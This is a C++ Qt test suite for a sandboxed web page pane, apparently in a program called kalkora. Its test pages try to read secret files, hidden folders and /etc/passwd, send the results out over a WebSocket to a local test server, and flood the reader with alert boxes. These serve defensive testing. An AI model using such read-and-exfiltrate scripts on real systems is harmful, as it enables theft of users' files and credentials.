// Hostile and honest pages in the real page pane, set up as the viewers set
// it up (no network) and as blickel does (remote content allowed).

#include "pagescheme.h"
#include "pagetesting.h"
#include "scriptdialog.h"
#include "webpane.h"

#include <QApplication>
#include <QCheckBox>
#include <QDesktopServices>
#include <QDialogButtonBox>
#include <QImage>
#include <QLabel>
#include <QMessageBox>
#include <QPushButton>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineHistory>
#include <QWebEngineView>

#include <functional>
#include <sys/stat.h>

using namespace pagetesting;
using webpane::PaneOptions;
using webpane::WebPane;

namespace {

// Probes a page runs on itself; each leaves its answer in results[name]:
// what it read, or a text starting with "ERR".
constexpr char probes[] = R"(
window.results = {};
function answer(name, value) { results[name] = String(value); }
function byFetch(name, url) {
  fetch(url).then(r => r.text()).then(t => answer(name, t)).catch(e => answer(name, 'ERR ' + e));
}
function byXhr(name, url) {
  try { const x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); answer(name, x.responseText); }
  catch (e) { answer(name, 'ERR ' + e); }
}
function byFrame(name, url) {
  const f = document.createElement('iframe');
  f.onload = () => { try { answer(name, f.contentDocument.body.innerText); } catch (e) { answer(name, 'ERR ' + e); } };
  f.src = url;
  document.body.appendChild(f);
  setTimeout(() => { if (!(name in results)) answer(name, 'ERR not loaded'); }, 2000);
}
function byCanvas(name, url) {
  const i = new Image();
  i.onload = () => {
    const c = document.createElement('canvas'); c.width = 4; c.height = 4;
    const g = c.getContext('2d'); g.drawImage(i, 0, 0);
    try { answer(name, g.getImageData(0, 0, 1, 1).data.join(',')); } catch (e) { answer(name, 'ERR ' + e); }
  };
  i.onerror = () => answer(name, 'ERR load');
  i.src = url;
}
function shown(name, what) {
  if (document.readyState !== 'complete') { addEventListener('load', () => shown(name, what)); return; }
  if (what === 'own style') answer(name, getComputedStyle(document.body).color);
  if (what === 'up style') answer(name, getComputedStyle(document.querySelector('p')).color);
  if (what === 'own image') answer(name, document.getElementById('eigen').naturalWidth);
  if (what === 'up image') answer(name, document.getElementById('oben').naturalWidth);
  if (what === 'up script') answer(name, window.obenSkript);
  if (what === 'own font' || what === 'up font') {
    document.fonts.load(what === 'own font' ? '12px Eigen' : '12px Oben')
      .then(f => answer(name, f.length)).catch(e => answer(name, 'ERR ' + e));
  }
}
)";

// A font for the pages' own fonts, where the system has it.
constexpr char someFont[] = "/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf";

// The size and colour are what the probes check. A width of 4 is the "4" that the image rows
// expect as naturalWidth, and RGB32 has no transparency, so a blue image reads back from a canvas
// as 0,0,255,255.
bool saveImage(const QString &path, QColor colour)
{
    QImage image(4, 4, QImage::Format_RGB32);
    image.fill(colour);
    return QDir().mkpath(QFileInfo(path).path()) && image.save(path, "PNG");
}

// Makes the missing folders first, so a test can name a file in a folder that does not exist yet.
// False means that either the folder or the file failed, and callers check it with QVERIFY.
bool write(const QString &path, const QByteArray &bytes)
{
    return QDir().mkpath(QFileInfo(path).path()) && writeFile(path, bytes);
}

// Stands in for the desktop's browser and mail program.
class DesktopRecorder final : public QObject {
    Q_OBJECT
public:
    // Kept in the order of opening. cleanup() empties it, so a test compares it with exactly what
    // its own clicks opened.
    QList<QUrl> opened;
public Q_SLOTS:
    // QDesktopServices finds this method by the name "open" given to setUrlHandler(), so it has to
    // stay a slot that takes one QUrl. Renaming it means changing the strings in initTestCase()
    // too.
    void open(const QUrl &url) { opened.append(url); }
};

// Answers the modal boxes that come up while a test waits.
class ModalAnswerer final : public QObject {
public:
    // Polls with a timer because a modal box runs its own event loop: the timer still fires in
    // there while the code that opened the box is held up. The answer runs on each tick that finds
    // a modal widget, so it has to close the box, or the same box is answered and counted again 30
    // ms later.
    explicit ModalAnswerer(std::function<void(QWidget *)> answer) : m_answer(std::move(answer))
    {
        m_timer.setInterval(30);
        QObject::connect(&m_timer, &QTimer::timeout, this, [this] {
            if (QWidget *modal = QApplication::activeModalWidget()) {
                ++count;
                m_answer(modal);
            }
        });
        m_timer.start();
    }
    // Goes up before the answer runs, once for each tick that found a modal widget. It equals the
    // number of boxes only as long as each answer closes its box at once.
    int count = 0;

private:
    std::function<void(QWidget *)> m_answer;
    QTimer m_timer;
};

} // namespace

// The tests share one temporary folder, filled in initTestCase(): the pages lie in doc/, and what
// they must not read lies beside that folder or behind a leading dot. Each test makes a pane,
// loads a page, then either runs script in it or clicks in it, and looks at the pane, the page's
// results and the desktop recorder.
class TestPageSafety final : public QObject {
    Q_OBJECT
public:
    // QTEST_MAIN calls this before it creates the application object. Qt WebEngine needs the
    // shared OpenGL contexts, and the attribute has no effect once the application exists.
    static void initMain() { QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts); }

private Q_SLOTS:
    void initTestCase();
    void cleanupTestCase();
    void cleanup();

    void pagesReadOnlyTheirFolder_data();
    void pagesReadOnlyTheirFolder();
    void bundledPagesKeepTheirStylesheets_data();
    void bundledPagesKeepTheirStylesheets();
    void socketCarriesNothingSecret_data();
    void socketCarriesNothingSecret();
    void alertLoopCanBeStopped();
    void otherProgramLinkAsksFirst_data();
    void otherProgramLinkAsksFirst();
    void scriptCannotFollowOtherProgramLink();
    void webLinkGoesToDesktopBrowser();
    void nonRegularFileIsNeverLoaded_data();
    void nonRegularFileIsNeverLoaded();
    void linkToFifoShowsMessage();
    void contextMenuOffersNoOtherWindow();
    void consoleMessageReachesTerminalEscaped();
    void linkOpensInItsOwnFolderOrigin_data();
    void linkOpensInItsOwnFolderOrigin();
    void pageCannotMoveIntoFolderAbove_data();
    void pageCannotMoveIntoFolderAbove();
    void documentsShowFromAnyFolder_data();
    void documentsShowFromAnyFolder();

private:
    // Path of a file in the pages' own folder. One step up from it is m_root, which counts as
    // outside for these pages.
    QString doc(const QString &name) const { return m_root.filePath(QStringLiteral("doc/") + name); }
    WebPane *makePane(bool remoteContent);
    bool loadAndWait(const QString &path);
    void clickInPage(QPoint where);

    QTemporaryDir m_root;
    WebPane *m_pane = nullptr;
    // The setting of the pane that pagesReadOnlyTheirFolder() keeps from row to row. That test
    // alone reads and writes it; makePane() leaves it as it is.
    bool m_remoteContent = false;
    DesktopRecorder m_desktop;
};

void TestPageSafety::initTestCase()
{
    QVERIFY(m_root.isValid());
    const QString root = m_root.path();
    // The secrets that must not leak contain "GEHEIM", so a single search for that word in an
    // answer or in the socket's traffic finds any of them.
    QVERIFY(write(root + "/geheim.txt", "GEHEIM-AUSSEN"));
    // Images outside doc/ are red and the pages' own are blue, so a pixel read back tells which
    // one it came from. seite.htm shows x.png in its body, while its canvas probes ask for y.png.
    QVERIFY(saveImage(root + "/bilder/x.png", Qt::red));
    QVERIFY(saveImage(root + "/bilder/y.png", Qt::red));
    // The two stylesheets set different colours on different elements: this one colours the
    // paragraph, the page's own colours the body. So each can be seen to work without the other.
    QVERIFY(write(root + "/gemeinsam/stil.css", "p { color: rgb(4, 5, 6) }"));
    // The family names Eigen and Oben are the ones that shown() asks document.fonts for. One font
    // file lies beside the stylesheet, the other up one folder.
    QVERIFY(write(doc("stil.css"), "body { color: rgb(1, 2, 3) }"
                                   "@font-face { font-family: Eigen; src: url(eigen.ttf) }"
                                   "@font-face { font-family: Oben; src: url(../schriften/oben.ttf) }"));
    // The page gives no sign of its own that this script ran; the "up script" row reads the
    // variable it leaves behind.
    QVERIFY(write(root + "/gemeinsam/skript.js", "window.obenSkript = 'lief';"));
    // Without this font on the system the two files are simply missing, and the font rows skip
    // themselves by the same check. doc/ exists already through the writes above, but schriften/
    // has to be made, since QFile::copy() creates no folders.
    if (QFile::exists(QString::fromLatin1(someFont))) {
        QVERIFY(QDir().mkpath(root + "/schriften"));
        QVERIFY(QFile::copy(QString::fromLatin1(someFont), doc("eigen.ttf")));
        QVERIFY(QFile::copy(QString::fromLatin1(someFont), root + "/schriften/oben.ttf"));
    }
    QVERIFY(saveImage(doc("bild.png"), Qt::blue));
    QVERIFY(saveImage(doc("bild2.png"), Qt::blue));
    QVERIFY(write(doc("eigen.txt"), "EIGEN-OK"));
    QVERIFY(write(doc("unter/u.txt"), "UNTER-OK"));
    QVERIFY(write(doc(".versteckt.txt"), "GEHEIM-VERSTECKT"));
    QVERIFY(write(doc(".geheim/g.txt"), "GEHEIM-ORDNER"));
    QVERIFY(saveImage(doc(".geheim/h.png"), Qt::green));
    // The probes stand in a script in the head, so their functions exist by the time loadFinished
    // arrives. The body holds the elements that shown() looks up: a paragraph and the images
    // "eigen" and "oben".
    QVERIFY(write(doc("seite.htm"),
                  QByteArray("<!doctype html><html><head><meta charset=\"utf-8\">"
                             "<link rel=\"stylesheet\" href=\"stil.css\">"
                             "<link rel=\"stylesheet\" href=\"../gemeinsam/stil.css\">"
                             "<script src=\"../gemeinsam/skript.js\"></script><script>")
                      + probes
                      + "</script></head><body><p>Seite</p><img id=\"eigen\" src=\"bild.png\">"
                        "<img id=\"oben\" src=\"../bilder/x.png\"></body></html>"));
    // With no margin and three blocks of 100 pixels each, a click at y = 50 hits the mail link,
    // 150 the web link and 250 the link to the FIFO. clickInPage() callers depend on this layout.
    QVERIFY(write(doc("links.htm"),
                  "<!doctype html><html><body style=\"margin:0\">"
                  "<a id=\"mail\" href=\"mailto:anna@example.org\" style=\"display:block;height:100px\">Post</a>"
                  "<a id=\"web\" href=\"https://example.org/formeln\" style=\"display:block;height:100px\">Web</a>"
                  "<a id=\"rohr\" href=\"rohr\" style=\"display:block;height:100px\">Rohr</a>"
                  "</body></html>"));
    // Nothing ever writes to this FIFO, so opening it for reading in the ordinary way would block.
    // The tests that name it therefore also show that it is turned down without such a wait.
    QVERIFY(mkfifo(QFile::encodeName(doc("rohr")).constData(), 0600) == 0);
    // From here on QDesktopServices::openUrl() in this process hands these three schemes to the
    // recorder, and no real mail program or browser starts. Other schemes are not caught.
    QDesktopServices::setUrlHandler(QStringLiteral("mailto"), &m_desktop, "open");
    QDesktopServices::setUrlHandler(QStringLiteral("https"), &m_desktop, "open");
    QDesktopServices::setUrlHandler(QStringLiteral("http"), &m_desktop, "open");
}

void TestPageSafety::cleanupTestCase()
{
    // The handlers point at m_desktop, a member of this object, so they are taken out before it
    // goes away.
    for (const char *scheme : {"mailto", "https", "http"})
        QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
}

void TestPageSafety::cleanup()
{
    // QTest calls cleanup() after each data row, not just after each function. The name is
    // compared as text and has to follow if the function is renamed. A failed row goes on to the
    // deletion below, so the next row finds no pane and loads a fresh one.
    if (QTest::currentTestFunction() == QByteArrayLiteral("pagesReadOnlyTheirFolder") && !QTest::currentTestFailed())
        return; // its rows share one pane for each program

    delete m_pane;
    m_pane = nullptr;
    m_desktop.opened.clear();
}

WebPane *TestPageSafety::makePane(bool remoteContent)
{
    // The new pane is stored in m_pane, where loadAndWait() and clickInPage() find it. It is 400
    // pixels square and shown, which gives the 100-pixel link blocks room to be clicked.
    m_pane = new WebPane(nullptr, PaneOptions{.remoteContent = remoteContent});
    m_pane->resize(400, 400);
    m_pane->show();
    return m_pane;
}

bool TestPageSafety::loadAndWait(const QString &path)
{
    // The spy has to exist before navigate(), and wait() then runs the event loop until the first
    // signal. The result is false both when 15 seconds pass without one and when the load reports
    // failure, so it suits only paths that are expected to load.
    QSignalSpy loaded(m_pane, &WebPane::loadFinished);
    m_pane->navigate(path);
    return loaded.wait(15000) && loaded.first().first().toBool();
}

// A click of the reader, as the mouse gives it to the page's view.
void TestPageSafety::clickInPage(QPoint where)
{
    // The engine takes mouse input in a child widget that it sets as the view's focus proxy, not
    // in the view itself. That widget can appear late, so the tests wait for focusProxy() before
    // they click.
    QWidget *target = m_pane->view()->focusProxy() ? m_pane->view()->focusProxy() : m_pane->view();
    QTest::mouseClick(target, Qt::LeftButton, {}, where);
}

void TestPageSafety::pagesReadOnlyTheirFolder_data()
{
    QTest::addColumn<bool>("remoteContent");
    QTest::addColumn<QString>("probe");
    QTest::addColumn<QString>("url");
    QTest::addColumn<QString>("expected"); // empty: the read must fail

    for (const bool remote : {false, true}) {
        const QByteArray program = remote ? "blickel: " : "viewer: ";
        const auto row = [&](const QByteArray &name, const char *probe, const QString &url, const char *expected = "") {
            // The row's name is also the key in the page's results, for example "viewer: fetch:
            // outside". It is pasted into script between single quotes, so it must hold no quote
            // and must not occur twice for one program.
            QTest::newRow(QByteArray(program + name).constData()) << remote << QString::fromLatin1(probe) << url << QString::fromUtf8(expected);
        };
        const QString outside = QUrl::fromLocalFile(m_root.filePath("geheim.txt")).toString();
        for (const char *probe : {"byFetch", "byXhr", "byFrame"}) {
            // Drops the "by" and lowers the rest, so "byFetch" gives rows that start with
            // "fetch:".
            const QByteArray how = QByteArray(probe).mid(2).toLower() + ':';
            row(how + " outside", probe, outside);
            row(how + " outside, relative", probe, "../geheim.txt");
            row(how + " system file", probe, "file:///etc/passwd");
            row(how + " hidden file", probe, ".versteckt.txt");
            row(how + " in hidden folder", probe, ".geheim/g.txt");
            row(how + " listing of own folder", probe, "./");
            row(how + " listing below", probe, "unter/");
            // For byXhr this is a synchronous request: if the FIFO were opened and waited for, the
            // page would stand still and the row would run into its timeout.
            row(how + " FIFO", probe, "rohr");
            row(how + " own file", probe, "eigen.txt", "EIGEN-OK");
            row(how + " file below", probe, "unter/u.txt", "UNTER-OK");
        }
        row("canvas: image in hidden folder", "byCanvas", ".geheim/h.png");
        row("canvas: text outside", "byCanvas", "../geheim.txt");
        // The counterpart to the refused images: the page's own image can be drawn and read back,
        // and gives opaque blue. It shows that the canvas probe itself works.
        row("canvas: own image", "byCanvas", "bild2.png", "0,0,255,255");
        row("canvas: image up one folder", "byCanvas", "../bilder/y.png");
        // Through the scheme's own URLs: the outside file in its own folder's
        // origin, and in the page's origin with an outside path.
        const QUrl outsideFile = QUrl::fromLocalFile(m_root.filePath("geheim.txt"));
        // pageUrl() turns a file URL into the scheme's URL, whose host stands for an origin.
        // Putting this host on another file's URL makes an address that has the page's origin but
        // a path outside its folder.
        const QString ownHost = webpane::pageUrl(QUrl::fromLocalFile(doc("seite.htm"))).host();
        QUrl underOwnOrigin = webpane::pageUrl(outsideFile);
        underOwnOrigin.setHost(ownHost);
        for (const char *probe : {"byFetch", "byXhr", "byFrame"}) {
            const QByteArray how = QByteArray(probe).mid(2).toLower() + ':';
            row(how + " outside in the origin of its folder", probe, webpane::pageUrl(outsideFile).toString());
            // Scheme and host are the page's own here, so the same-origin rule finds nothing
            // foreign. The row passes only if the path itself is refused.
            row(how + " outside under the page origin", probe, underOwnOrigin.toString());
        }
        const QUrl outsideImage = QUrl::fromLocalFile(m_root.filePath("bilder/y.png"));
        QUrl imageUnderOwnOrigin = webpane::pageUrl(outsideImage);
        imageUnderOwnOrigin.setHost(ownHost);
        row("canvas: image in the origin of its folder", "byCanvas", webpane::pageUrl(outsideImage).toString());
        row("canvas: image outside under the page origin", "byCanvas", imageUnderOwnOrigin.toString());
        row("canvas: image as file URL", "byCanvas", outsideImage.toString());
        // The reverse case: a file the page may read, but under the host of the folder above. The
        // row needs an error, whether the image fails to load or the canvas refuses to give up its
        // pixels.
        row("canvas: own image in another origin", "byCanvas",
            webpane::pageUrl(QUrl::fromLocalFile(doc("bild2.png"))).toString().replace(ownHost, webpane::folderHost(m_root.path())));
        // For "shown" the url column holds a keyword that shown() compares, not an address. These
        // rows mark the line between using and reading: styles, images, scripts and fonts from up
        // one folder take effect, though the rows above cannot read from there.
        row("shows own stylesheet", "shown", "own style", "rgb(1, 2, 3)");
        row("shows stylesheet up one folder", "shown", "up style", "rgb(4, 5, 6)");
        row("shows own image", "shown", "own image", "4");
        row("shows image up one folder", "shown", "up image", "4");
        row("runs script up one folder", "shown", "up script", "lief");
        // The 1 is the number of font faces that document.fonts.load() delivers for the family; a
        // font that fails to load gives an error text instead.
        row("shows own font", "shown", "own font", "1");
        row("shows font up one folder", "shown", "up font", "1");
    }
}

void TestPageSafety::pagesReadOnlyTheirFolder()
{
    QFETCH(bool, remoteContent);
    QFETCH(QString, probe);
    QFETCH(QString, url);
    QFETCH(QString, expected);

    // One pane and one load of the page for each program; each row's probe
    // answers under its own name.
    if (!m_pane || m_remoteContent != remoteContent) {
        // Reached on the first row, when the program changes from viewer to blickel, and after a
        // failed row. Deleting a null pane does no harm.
        delete m_pane;
        makePane(remoteContent);
        m_remoteContent = remoteContent;
        QVERIFY(loadAndWait(doc("seite.htm")));
    }
    const QString name = QString::fromUtf8(QTest::currentDataTag());
    // Only the keywords "own font" and "up font" end this way; no address in the table does.
    if (url.endsWith(u" font") && !QFile::exists(QString::fromLatin1(someFont)))
        QSKIP("no font to show here");
    // Runs for instance byXhr('viewer: xhr: own file', 'eigen.txt'). Most probes answer later
    // through callbacks, so the call's own result is of no use and the answer is fetched from
    // results below.
    evaluate(m_pane->page(), QStringLiteral("%1('%2', '%3')").arg(probe, name, url));
    QVariant result;
    // An entry not yet written is undefined in the page and comes back as an invalid QVariant,
    // while an empty text is valid and ends the wait. The limit has to stay above the 2 seconds
    // after which byFrame gives up and answers "ERR not loaded".
    QTRY_VERIFY_WITH_TIMEOUT((result = evaluate(m_pane->page(), QStringLiteral("results['%1']").arg(name))).isValid(),
                             10000);
    const QString answer = result.toString();
    if (expected.isEmpty()) {
        // Looks for leaked content first, so that a leak is reported as such; "root:" is how the
        // password file's text shows itself.
        QVERIFY2(!answer.contains(u"GEHEIM") && !answer.contains(u"root:") && !answer.contains(u"UNTER-OK"),
                 qPrintable(answer));
        // Stricter than the check above: any other text fails too, such as a folder listing that
        // holds none of the secret words. An empty answer counts as refused, since nothing was
        // read.
        QVERIFY2(answer.startsWith(u"ERR") || answer.isEmpty(), qPrintable(answer));
    } else {
#if QT_VERSION < QT_VERSION_CHECK(6, 6, 0)
        // Abort ends the row at the comparison below. Should the fetch work after all, QTest
        // reports an unexpected pass as a failure.
        if (probe == u"byFetch")
            QEXPECT_FAIL("", "before Qt 6.6 the engine lets fetch() use no scheme of our own", Abort);
#endif
        QCOMPARE(answer.trimmed(), expected);
    }
    // A request refused inside the page stays between the page and the engine; the reader gets no
    // message from the pane about it.
    QCOMPARE(m_pane->message(), QString());
}

void TestPageSafety::linkOpensInItsOwnFolderOrigin_data()
{
    QTest::addColumn<QString>("href");
    QTest::newRow("relative, up one folder") << "../andere/b.htm";
    QTest::newRow("file URL") << QUrl::fromLocalFile(m_root.filePath("andere/b.htm")).toString();
}

// A page that another one links to is never a local page with the engine's
// universal access, and lies in the origin of its own folder; the pane
// reports file URLs and walks back.
void TestPageSafety::linkOpensInItsOwnFolderOrigin()
{
    QFETCH(QString, href);
    QVERIFY(write(m_root.filePath("andere/b.htm"), "<!doctype html><title>B</title><p>Seite B</p>"));
    QVERIFY(write(doc("weiter.htm"), "<!doctype html><body style=\"margin:0\"><a href=\"" + href.toUtf8()
                                         + "\" style=\"display:block;height:100px\">weiter</a></body>"));
    // This test uses the viewers' setting; the script-driven move in
    // pageCannotMoveIntoFolderAbove() uses the one that allows remote content.
    makePane(false);
    QVERIFY(loadAndWait(doc("weiter.htm")));
    QTRY_VERIFY_WITH_TIMEOUT(m_pane->view()->focusProxy(), 5000);
    // Made after the first load, so it records only what the click sets off.
    QSignalSpy loaded(m_pane, &WebPane::loadFinished);
    clickInPage({50, 50});
    QVERIFY(loaded.wait(10000));
    // The pane reports the file URL, while the page itself sees the scheme's own address, as the
    // next check shows. Both forms of the link have to end in the same place.
    QTRY_COMPARE_WITH_TIMEOUT(m_pane->url(), QUrl::fromLocalFile(m_root.filePath("andere/b.htm")), 10000);
    QCOMPARE(evaluate(m_pane->page(), "location.protocol").toString(), QStringLiteral("kalkora-seite:"));
    // The host is worked out from the folder's canonical path, so the comparison also holds when
    // the temporary folder is reached through a symbolic link.
    QCOMPARE(evaluate(m_pane->page(), "location.host").toString(),
             webpane::folderHost(QDir(m_root.filePath("andere")).canonicalPath()));
    QCOMPARE(m_pane->title(), QStringLiteral("B"));
    QVERIFY(m_pane->goBack());
    QTRY_COMPARE_WITH_TIMEOUT(m_pane->url(), QUrl::fromLocalFile(doc("weiter.htm")), 10000);
    QCOMPARE(m_pane->title(), QStringLiteral("weiter.htm")); // no title of its own: named by its file
}

void TestPageSafety::pageCannotMoveIntoFolderAbove_data()
{
    QTest::addColumn<QString>("target"); // the page, under the address of a folder above its own
    QTest::newRow("itself, in the parent's origin") << "seite.htm";
    QTest::newRow("an SVG, in the parent's origin") << "bild.svg";
}

// A page that sends itself (or another script-capable file of its folder) to
// its own path under the address of a folder above still runs in its own
// folder's origin, and what lies above stays unreadable.
void TestPageSafety::pageCannotMoveIntoFolderAbove()
{
    QFETCH(QString, target);
    // The SVG carries the probes in its own script, so it can be questioned after the move just
    // like seite.htm.
    QVERIFY(write(doc("bild.svg"), QByteArray("<svg xmlns=\"http://www.w3.org/2000/svg\"><script>") + probes
                                       + "</script><rect width=\"4\" height=\"4\"/></svg>"));
    makePane(true);
    QVERIFY(loadAndWait(doc("seite.htm")));
    const QString ownHost = webpane::folderHost(QDir(QFileInfo(doc("seite.htm")).path()).canonicalPath());
    // Builds an address whose path is right but whose host belongs to m_root. If the pane kept
    // that host, the page would share an origin with geheim.txt and bilder/.
    QUrl above = webpane::pageUrl(QUrl::fromLocalFile(doc(target)));
    above.setHost(webpane::folderHost(QDir(m_root.path()).canonicalPath()));
    // Guards the test itself: with equal hosts the move would change nothing and the checks below
    // would pass without proving anything.
    QVERIFY(above.host() != ownHost);
    QSignalSpy loaded(m_pane, &WebPane::loadFinished);
    evaluate(m_pane->page(), QStringLiteral("location.href = '%1'").arg(above.toString()));
    QVERIFY(loaded.wait(10000));
    QTRY_COMPARE_WITH_TIMEOUT(m_pane->url(), QUrl::fromLocalFile(doc(target)), 10000);
    // The host asked for was the parent's, yet the page runs under its own folder's.
    QCOMPARE(evaluate(m_pane->page(), "location.host").toString(), ownHost);
    // An SVG document has no canvas of its own; it reads by XHR alone.
    const bool canvas = target.endsWith(u".htm");
    // The move loaded a new document with an empty results object, so the key count below covers
    // these probes alone: two for the HTML page, one for the SVG.
    evaluate(m_pane->page(), canvas ? "byCanvas('oben', '../bilder/y.png'); byXhr('geheim', '../geheim.txt')"
                                    : "byXhr('geheim', '../geheim.txt')");
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(m_pane->page(), "Object.keys(results).length").toInt(), canvas ? 2 : 1, 10000);
    if (canvas)
        QVERIFY(evaluate(m_pane->page(), "results['oben']").toString().startsWith(u"ERR"));
    QVERIFY(evaluate(m_pane->page(), "results['geheim']").toString().startsWith(u"ERR"));
}

void TestPageSafety::documentsShowFromAnyFolder_data()
{
    // Each path lies exactly one folder below m_root, because the page asks for "../bilder/x.png"
    // and that has to lead to the same image in every row.
    QTest::addColumn<QString>("path"); // below the test's folder
    QTest::addColumn<QByteArray>("text");
    // The literal is split before the "e" because a hex escape takes in every hex digit that
    // follows, and "e" is one. Joined, \x9Fe would be a single escape too large for a byte.
    const QByteArray utf8 = "<!doctype html><meta charset=\"utf-8\"><p>Gr\xC3\xB6\xC3\x9F" "e</p>";
    QTest::newRow("folder with a space and an umlaut") << "Meine \u00DCbungen/seite.htm" << utf8;
    QTest::newRow("name with a space and an umlaut") << "doc/gr\u00F6\u00DFe Seite.htm" << utf8;
    // "#" and "%" have a meaning in URLs: left unescaped, everything from "#1" on would be taken
    // for an anchor, and "%" for the start of an escape.
    QTest::newRow("# in the folder's name") << "Nr#1/seite.htm" << utf8;
    QTest::newRow("% in the name") << "doc/100%.htm" << utf8;
    QTest::newRow("Windows-1252 declared")
        << "doc/ansi.htm" << QByteArray("<!doctype html><meta charset=\"windows-1252\"><p>Gr\xF6\xDF" "e</p>");
    // The same bytes as the row before but without a charset: F6 and DF have to be read as "ö" and
    // "ß" here too, since every row expects the text to start with "Größe".
    QTest::newRow("Windows-1252 undeclared") << "doc/ansi2.htm" << QByteArray("<p>Gr\xF6\xDF" "e</p>");
}

// Pages keep their text, their anchor and their file URL wherever they lie,
// show their images from their folder and from above it, and may read back
// only their own.
void TestPageSafety::documentsShowFromAnyFolder()
{
    QFETCH(QString, path);
    QFETCH(QByteArray, text);
    const QString file = m_root.filePath(path);
    const QString folder = QFileInfo(file).path();
    QVERIFY(saveImage(folder + "/eigen.png", Qt::blue));
    QVERIFY(write(file, text + "<img id=\"eigen\" src=\"eigen.png\"><img id=\"oben\" src=\"../bilder/x.png\">"
                              "<p id=\"kreis\">Kreis</p><script>" + probes + "</script>"));
    makePane(false);
    // In the row with "Nr#1" this text holds two "#" signs. The first belongs to the folder and
    // the last starts the anchor, and the two checks below show that each ended up on its side.
    QVERIFY(loadAndWait(windowsForm(file) + "#kreis"));
    QCOMPARE(m_pane->url().toLocalFile(), file);
    QCOMPARE(m_pane->url().fragment(), QStringLiteral("kreis"));
    QVERIFY2(bodyText(m_pane->page()).startsWith(QStringLiteral("Größe")), qPrintable(bodyText(m_pane->page())));
    // Four probes under four names, so the wait below is over when results has four keys. Showing
    // and reading are asked separately for the same two images.
    evaluate(m_pane->page(), "shown('own', 'own image'); shown('up', 'up image');"
                             "byCanvas('own canvas', 'eigen.png'); byCanvas('up canvas', '../bilder/x.png')");
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(m_pane->page(), "Object.keys(results).length").toInt(), 4, 10000);
    QCOMPARE(evaluate(m_pane->page(), "results['own']").toString(), QStringLiteral("4"));
    QCOMPARE(evaluate(m_pane->page(), "results['up']").toString(), QStringLiteral("4"));
    QCOMPARE(evaluate(m_pane->page(), "results['own canvas']").toString(), QStringLiteral("0,0,255,255"));
    // The same image was shown with its width of 4 above; its pixels stay closed to the page.
    QVERIFY(evaluate(m_pane->page(), "results['up canvas']").toString().startsWith(u"ERR"));
}

void TestPageSafety::bundledPagesKeepTheirStylesheets_data()
{
    QTest::addColumn<QString>("page");
    QTest::newRow("formora's figures") << "Formel/figuren.htm";
    QTest::newRow("formora's start page") << "Formel/formora0.htm";
    QTest::newRow("ratgebo's start page") << "HTML/hilfe0.htm";
    QTest::newRow("ratgebo's manual") << "HTML/buch.htm";
}

// The bundled pages look as before: every stylesheet they name has loaded.
void TestPageSafety::bundledPagesKeepTheirStylesheets()
{
    QFETCH(QString, page);
    makePane(false);
    QVERIFY(loadAndWait(QStringLiteral(KALKORA_CONTENT_DIR "/") + page));
    // A link's sheet is null until its stylesheet has loaded, and the rule count also rules out
    // one that arrived empty. It is polled because the sheets may be ready a little later than the
    // page.
    QTRY_COMPARE_WITH_TIMEOUT(
        evaluate(m_pane->page(), "[...document.querySelectorAll('link[rel=stylesheet]')]"
                                 ".every(l => l.sheet && l.sheet.cssRules.length > 0)")
            .toBool(),
        true, 5000);
    // every() is true for an empty list, so a page without any stylesheet link would pass the
    // check above. This one makes sure there was something to check.
    QVERIFY(evaluate(m_pane->page(), "document.querySelectorAll('link[rel=stylesheet]').length").toInt() >= 1);
}

void TestPageSafety::socketCarriesNothingSecret_data()
{
    QTest::addColumn<bool>("remoteContent");
    QTest::newRow("viewer") << false;
    QTest::newRow("blickel") << true;
}

// The page tries every way to read a secret and sends what it got out in the
// socket's address. The viewers open no socket at all; blickel may, but the
// socket carries nothing secret.
void TestPageSafety::socketCarriesNothingSecret()
{
    QFETCH(bool, remoteContent);
    QTcpServer server;
    // No port is given, so the system picks a free one, and the page gets its number further down.
    QVERIFY(server.listen(QHostAddress::LocalHost));
    QByteArray received;
    int connections = 0;
    connect(&server, &QTcpServer::newConnection, this, [&] {
        // One newConnection signal can stand for several waiting connections, so the queue is
        // emptied each time.
        while (QTcpSocket *socket = server.nextPendingConnection()) {
            ++connections;
            connect(socket, &QTcpSocket::readyRead, this, [&received, socket] { received += socket->readAll(); });
        }
    });
    const QByteArray port = QByteArray::number(server.serverPort());
    // Each read that throws adds "nichts;" in place of the text. If all three fail, the page asks
    // for /nichts%3Bnichts%3Bnichts%3B, so whatever it got hold of would be in the first line of
    // the handshake.
    QVERIFY(write(doc("funk.htm"),
                  "<!doctype html><html><body><script>"
                  "let loot = '';"
                  "for (const u of ['../geheim.txt', '.versteckt.txt', 'file:///etc/passwd']) {"
                  "  try { const x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); loot += x.responseText; }"
                  "  catch (e) { loot += 'nichts;'; }"
                  "}"
                  "const ws = new WebSocket('ws://127.0.0.1:" + port + "/' + encodeURIComponent(loot));"
                  "ws.onerror = ws.onclose = () => { document.title = 'fertig'; };"
                  "</script></body></html>"));

    makePane(remoteContent);
    QVERIFY(loadAndWait(doc("funk.htm")));
    if (remoteContent) {
        // The blank line ends the request's header, so the whole address is in hand before it is
        // searched. The server never replies to it.
        QTRY_VERIFY_WITH_TIMEOUT(received.contains("\r\n\r\n"), 10000); // the handshake has arrived
        QVERIFY(received.contains("nichts"));
    } else {
        QTRY_COMPARE_WITH_TIMEOUT(m_pane->title(), QStringLiteral("fertig"), 10000);
        // The title shows that the socket has failed in the page. The extra wait leaves time for a
        // connection that might still reach the server, since the next check is about something
        // not happening.
        QTest::qWait(300);
        QCOMPARE(connections, 0);
    }
    // Searches for "root" without the colon, because encodeURIComponent() would have turned that
    // into %3A. Letters pass through unchanged, so "GEHEIM" can be searched as it is.
    QVERIFY2(!received.contains("GEHEIM") && !received.contains("root"), received.constData());
}

// A page that opens box after box: from the second box on the reader can
// silence the page, and the page then runs to its end.
void TestPageSafety::alertLoopCanBeStopped()
{
    QVERIFY(write(doc("schleife.htm"), "<!doctype html><html><body><script>"
                                       "for (let i = 0; i < 1000; ++i) alert('Nummer ' + i);"
                                       "document.title = 'fertig';"
                                       "</script></body></html>"));
    makePane(false);
    QStringList texts;
    QList<bool> offeredSilence;
    // Captures the two lists by reference and is declared after them, so its timer is gone before
    // they are. Modal widgets of another kind are left alone.
    ModalAnswerer answerer([&](QWidget *modal) {
